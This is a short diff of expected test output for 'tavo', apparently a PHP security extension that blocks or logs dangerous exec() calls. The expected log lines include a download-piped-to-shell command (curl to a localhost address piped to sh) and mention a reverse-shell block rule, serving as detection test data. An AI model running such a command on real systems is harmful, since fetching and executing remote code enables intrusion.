@@ -30,6 +30,6 @@ Warning: exec(): blocked by rule 1102 (reverse shell) in %s on line %d
 bool(false)
 string(0) ""
 string(4) "fine"
-e|E|
+e|E|r|
 tavo: blocked exec() in %s: rule 1102 (reverse shell)
 tavo: rce-log: exec(curl -s http://127.0.0.1:9/x 2>/dev/null | sh) in %s: rule 1101 (download piped to a shell); not blocked
